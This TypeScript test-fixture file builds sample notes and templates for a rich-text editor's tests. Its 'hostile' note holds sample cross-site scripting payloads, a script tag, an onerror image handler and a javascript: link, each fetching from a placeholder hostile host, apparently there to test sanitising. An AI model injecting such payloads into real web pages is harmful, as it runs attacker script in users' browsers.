// Notes for the rich-text editor's tests, as an html note field holds them: one that embeds a
// picture of the media store and one of another host, and a hostile one.

/** The note's picture in the media store, below the account's folder ("Customer/<account>/"). */
export const NOTE_PICTURE_KEY = 'Customer/7/Ims/Notes/Images/north gate plan.jpg';
export const OTHER_HOST_PICTURE = 'https://pictures.example.invalid/crowd.jpg';

interface EditorNote {
  readonly text: string;
  readonly html: string;
  readonly delta: Readonly<Record<string, unknown>>;
}

export function editorNotes(mediaStoreUrl: string): Readonly<Record<string, EditorNote>> {
  const stored = `${mediaStoreUrl}/${NOTE_PICTURE_KEY.split('/').map(encodeURIComponent).join('/')}`;
  return {
    pictures: {
      text: 'North gate plan\n',
      html: `<p>North gate plan</p><p><img src="${stored}"></p><p><img src="${OTHER_HOST_PICTURE}"></p>`,
      delta: {
        ops: [
          { insert: 'North gate plan\n' },
          { insert: { image: stored } },
          { insert: '\n' },
          { insert: { image: OTHER_HOST_PICTURE } },
          { insert: '\n' },
        ],
      },
    },
    // Html only, as older notes are stored: a script, a handler that runs on a broken picture, and
    // links that would run script or leave the page. Each would ask for a hostile.example.invalid address.
    hostile: {
      text: 'Hostile note',
      html:
        '<p>Hostile note</p><script>fetch("https://hostile.example.invalid/script")</script>' +
        '<p><img src="x" onerror="fetch(\'https://hostile.example.invalid/onerror\')"></p>' +
        '<p><a href="javascript:fetch(\'https://hostile.example.invalid/link\')">run</a> ' +
        '<a href="https://leave.example.invalid/">leave</a></p>',
      delta: {},
    },
  };
}

const BRIEFING_DELTA = {
  ops: [
    { insert: 'Steward briefing' },
    { insert: '\n', attributes: { header: 2 } },
    { insert: 'Posts checked: ' },
    { insert: 'yes', attributes: { bold: true } },
    { insert: '\n' },
  ],
};

const WITNESS_TEXT = "Witness said: \"I saw him climb the fence\"\nLine two: it's 'quoted' too\n";

/**
 * The editor's note templates, beside the venue's: one kept as the editor's document, one as html
 * only, one whose text holds quotes and line breaks. `audit` gives their stamps and authors.
 */
export function editorNoteTemplates<A extends object>(
  audit: () => A,
  facilityIds: readonly unknown[],
): Record<string, unknown>[] {
  const row = (id: number, name: string, content: string, original: string, html: string) => ({
    id,
    note_template_name: name,
    content,
    original_content: original,
    html_content: html,
    ims: 1,
    request_tracker: 0,
    activity_log: 0,
    notepad: '0',
    ...audit(),
    facility_ids: facilityIds,
  });
  return [
    row(
      806,
      'Briefing (document)',
      'Steward briefing\nPosts checked: yes',
      JSON.stringify(BRIEFING_DELTA),
      '<h2>Steward briefing</h2><p>Posts checked: <strong>yes</strong></p>',
    ),
    row(807, 'Crowd note (html only)', 'Crowd note', '', '<p>Crowd "surge" at <em>Gate 4</em></p><p>Second line</p>'),
    row(
      808,
      'Witness quote (quotes and line breaks)',
      WITNESS_TEXT.trim(),
      JSON.stringify({ ops: [{ insert: WITNESS_TEXT }] }),
      "<p>Witness said: \"I saw him climb the fence\"</p><p>Line two: it's 'quoted' too</p>",
    ),
  ];
}
